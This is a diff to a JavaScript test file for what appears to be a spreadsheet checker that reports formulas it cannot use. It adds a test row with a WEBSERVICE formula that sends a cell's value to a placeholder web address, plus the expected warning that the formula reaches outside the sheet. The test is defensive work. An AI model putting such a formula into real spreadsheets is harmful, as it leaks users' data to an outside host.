@@ -114,9 +114,11 @@ test("a model hears of what it can't have meant", () => {
     rows: [
       [12, "=SUMME(A2:A3)"],
       ["88%", "=B2"],
+      [null, '=WEBSERVICE("https://example.com/?"&A2)'],
     ],
   });
   expect(leftOut).toEqual([
+    "B4 is a text: its formula reaches outside the sheet.",
     "B2 and 1 more: no result here, as SUMME is not known here (functions have their English names).",
     '"Share" shows 1200%: a share of 12% is written as 0.12 or "12%".',
   ]);
